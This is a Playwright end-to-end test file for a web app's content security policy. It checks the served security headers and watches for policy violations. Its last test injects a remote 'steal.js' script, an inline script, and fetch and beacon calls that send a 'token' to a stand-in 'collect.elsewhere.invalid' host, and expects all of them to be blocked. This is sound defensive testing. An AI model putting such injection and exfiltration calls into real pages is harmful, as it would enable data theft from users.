/*
 * Checks the content security policy of the served build, first in its response headers and then
 * in a running application. The browser is prepared before any page opens: scripts added to each
 * document pass violations out to an array here and record the routes that appear, and requests to
 * the "elsewhere" hosts are caught and listed. One test goes through installation, search, export
 * and an offline start and expects no violation; the next provokes some and expects exactly those.
 * The arrays are never emptied, so the last test relies on the one before leaving them clear.
 */
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { policyOfIndexHtml } from "../../tools/security_policy";
import { type ApiServer, startApiServer } from "../support/api_server";
import {
  answerUnconfiguredHosts,
  type Browser,
  launchBrowser,
  routeApiTo,
  screenshot,
  type Served,
  startPreview,
} from "./harness";

const PHONE = { width: 412, height: 915 };
const INSTALL_TIMEOUT_MS = 90_000;

/**
 * Crosses from the page to the test through an exposed function, so it holds plain strings.
 */
interface Violation {
  directive: string;
  blocked: string;
  page: string;
}

let api: ApiServer;
let served: Served;
let browser: Browser;
let page: Page;
/**
 * Both lists live in the test process and so outlast reloads of the page, which would wipe
 * anything kept on its window.
 */
const violations: Violation[] = [];
const elsewhere: string[] = [];

/** Reports every policy violation of the document, from its first script on. */
function watchViolations(): void {
  // This function is sent to the page as source, so it can use nothing from this module. It
  // reaches the test through reportViolation on the window, whose promise is dropped because an
  // event listener has nobody to wait for it.
  document.addEventListener("securitypolicyviolation", (event) => {
    void (window as unknown as { reportViolation(v: Violation): Promise<void> }).reportViolation({
      directive: event.effectiveDirective,
      blocked: event.blockedURI,
      page: location.pathname,
    });
  });
}

/** Records the route of every page frame that appears, so that a quick installer is not missed. */
function recordRoutes(): void {
  // A new list for each document: after a reload it holds the routes of that load alone.
  const routes: string[] = [];
  (window as unknown as { routes: string[] }).routes = routes;
  new MutationObserver((changes) => {
    for (const change of changes)
      change.addedNodes.forEach((node) => {
        // Text nodes are also reported as added, and have neither attributes nor querySelectorAll.
        if (!(node instanceof Element)) return;
        // The observer names just the root of an inserted subtree, so the frames inside it have to
        // be looked for as well.
        for (const element of [node, ...node.querySelectorAll("[data-route]")]) {
          const route = element.getAttribute("data-route");
          if (route !== null) routes.push(route);
        }
      });
  }).observe(document, { childList: true, subtree: true });
}

const shownRoute = (name: string) => page.locator(`[data-route="${name}"]:not([inert])`);

async function landOnGreetings(): Promise<void> {
  // Waits for the title and not merely the frame; the long timeout covers the installation that
  // comes first.
  await shownRoute("/greetings").locator(".app-bar-title").first().waitFor({ timeout: INSTALL_TIMEOUT_MS });
}

beforeAll(async () => {
  api = await startApiServer();
  api.reply("content/updates/kx2022", { json: { done: true } });
  served = await startPreview();
  browser = await launchBrowser({ viewport: PHONE });
  await answerUnconfiguredHosts(browser.context);
  await routeApiTo(browser.context, api);
  // Anything that got past the policy would show here.
  await browser.context.route(/^https:\/\/[^/]*elsewhere\.invalid\//, (route) => {
    // The address is noted before answering. A request refused by the policy never gets this far,
    // so an entry here means that one went out. The 204 ends it without a real network.
    elsewhere.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await browser.context.exposeFunction("reportViolation", (violation: Violation) => {
    violations.push(violation);
  });
  // Scripts added this way run in each new document before its own scripts, so neither an early
  // violation nor the first route is missed, on reloads included.
  await browser.context.addInitScript(watchViolations);
  await browser.context.addInitScript(recordRoutes);
  page = await browser.newPage();
});

afterAll(async () => {
  await browser?.close();
  await served?.close();
  await api?.close();
});

describe("the served headers", () => {
  it("carry the build's policy, framing refused, the hardening headers and the caching rules", async () => {
    const index = await fetch(served.url);
    const html = await index.text();
    // The expected policy is read from the page just served, so the headers are compared with this
    // very build.
    const policy = policyOfIndexHtml(html);
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(policy).toContain(
      "connect-src 'self' https://api.sorelune.invalid https://probe.sorelune.invalid",
    );
    // The script's name is not fixed, so it is taken from the page. The group captures a path such
    // as "/static/app.js"; slice(1) below makes it relative to the served address.
    const script = /<script type="module" crossorigin src="(\/static\/[^"]+\.js)"/.exec(html)![1];
    for (const [path, cache] of [
      ["", "no-cache"],
      ["index.html", "no-cache"],
      ["sw.js", "no-cache"],
      ["manifest.webmanifest", "no-cache"],
      [script.slice(1), "public, max-age=31536000, immutable"],
    ]) {
      // An empty path resolves to the served address itself, so the first row tests the bare root.
      const response = await fetch(new URL(path, served.url));
      // The path is part of both sides so that a failure tells which file was not served.
      expect([path, response.status]).toEqual([path, 200]);
      // Narrowed to the watched names, the result must match as a whole: a missing header fails
      // like a wrong one. The header has frame-ancestors in addition to the page's policy, because
      // browsers ignore that directive in a meta element.
      expect(Object.fromEntries([...response.headers].filter(([name]) => WATCHED.includes(name)))).toEqual({
        "content-security-policy": `${policy}; frame-ancestors 'none'`,
        "x-content-type-options": "nosniff",
        "referrer-policy": "no-referrer",
        "permissions-policy": "camera=(), microphone=(), geolocation=(), payment=(), usb=()",
        "cross-origin-opener-policy": "same-origin",
        "cache-control": cache,
      });
    }
  });
});

/**
 * In lower case, as fetch gives header names. It can stand below its use because the test bodies
 * run after the whole module has been evaluated.
 */
const WATCHED = [
  "content-security-policy",
  "x-content-type-options",
  "referrer-policy",
  "permissions-policy",
  "cross-origin-opener-policy",
  "cache-control",
];

describe("the application under its policy", () => {
  it("installs, shows the home, a reader and the sharer's export, and starts offline, with no violation", async () => {
    await page.goto(served.url);
    await landOnGreetings();
    // The installer's frame may be gone by the time the greetings show, so the recorded list is
    // asked and not the document.
    expect(await page.evaluate(() => (window as unknown as { routes: string[] }).routes)).toContain(
      "/db-installer",
    );
    expect(violations).toEqual([]);

    await shownRoute("/greetings").getByRole("button", { name: "Hikaroka" }).click();
    const field = shownRoute("/search").getByRole("textbox", { name: "Hitady..." });
    await field.fill("jao 3.16");
    await field.press("Enter");
    await shownRoute("/search").getByRole("button", { name: "Jaona 3 : 16" }).first().click();
    const reader = shownRoute("/bible-reader?reference=Jaona_3_:_16");
    const verse = reader.locator('.verse[data-verse-id="143003016"]').first();
    await verse.waitFor();
    await verse.click();
    await page.getByRole("button", { name: "Zaraina" }).click();
    await page.getByRole("button", { name: "Zaraina ho sary" }).waitFor();
    await page.waitForTimeout(800);
    await screenshot(page, "security-policy-sharer");
    // The wait is set up before the click and awaited after it; a download that started quickly
    // would otherwise be missed.
    const download = page.waitForEvent("download");
    await page.getByRole("button", { name: "Zaraina ho sary" }).click();
    expect((await download).suggestedFilename()).toMatch(/^baiboly-.*\.png$/);
    expect(violations).toEqual([]);

    await page.evaluate(async () => {
      await navigator.serviceWorker.ready;
    });
    // A ready worker is active but need not control this page yet. The offline reload depends on
    // the worker, so the network is cut only once there is a controller.
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null);
    await browser.context.setOffline(true);
    await page.reload();
    // The reload opens the page it was on.
    await shownRoute("/bible-sharer?versesID=143003016")
      .getByRole("button", { name: "Zaraina ho sary" })
      .waitFor({ timeout: INSTALL_TIMEOUT_MS });
    await page.waitForTimeout(800);
    await screenshot(page, "security-policy-offline");
    // The next test uses the same context and needs the network back.
    await browser.context.setOffline(false);
    expect(violations).toEqual([]);
    // A refusal also says so in the console; requests that found no network are the only complaints.
    expect(browser.errors.filter((error) => !error.includes("ERR_INTERNET_DISCONNECTED"))).toEqual([]);
  }, 180_000);

  it("keeps an injected script from loading a remote script, running inline code or sending elsewhere", async () => {
    // The page may open on any route here, so the wait takes the title of whichever frame is not
    // inert.
    await page.goto(served.url);
    await page
      .locator("[data-route]:not([inert]) .app-bar-title")
      .first()
      .waitFor({ timeout: INSTALL_TIMEOUT_MS });
    const outcome = await page.evaluate(async () => {
      // Settles on either event, so a refused script gives a result and does not leave the test
      // hanging.
      const remote = await new Promise<string>((resolve) => {
        const script = document.createElement("script");
        script.src = "https://scripts.elsewhere.invalid/steal.js";
        script.onload = () => resolve("loaded");
        script.onerror = () => resolve("refused");
        document.head.append(script);
      });
      const inline = document.createElement("script");
      // An inline script that is allowed runs during append, so reading ranInline afterwards needs
      // no wait.
      inline.textContent = "window.ranInline = true";
      document.head.append(inline);
      const sent = await fetch("https://collect.elsewhere.invalid/", { method: "POST", body: "token" }).then(
        () => "sent",
        () => "refused",
      );
      // The beacon's outcome is not read here: the list of caught requests and the reported
      // violations judge it.
      navigator.sendBeacon("https://collect.elsewhere.invalid/beacon", "token");
      return { remote, inline: (window as { ranInline?: boolean }).ranInline ?? false, sent };
    });
    // Leaves time for the beacon and for the violation events, which reach the test
    // asynchronously.
    await page.waitForTimeout(300);
    expect(outcome).toEqual({ remote: "refused", inline: false, sent: "refused" });
    expect(elsewhere).toEqual([]);
    // The page holds the policy twice, from its meta element and from its header: each reports.
    const reported = new Set(violations.map((v) => `${v.directive} ${v.blocked}`));
    // One entry for each of the four attempts, sorted because the order of the reports does not
    // matter. An inline script has no address, so its blocked part is the word "inline".
    expect([...reported].sort()).toEqual([
      "connect-src https://collect.elsewhere.invalid/",
      "connect-src https://collect.elsewhere.invalid/beacon",
      "script-src-elem https://scripts.elsewhere.invalid/steal.js",
      "script-src-elem inline",
    ]);
  });
});
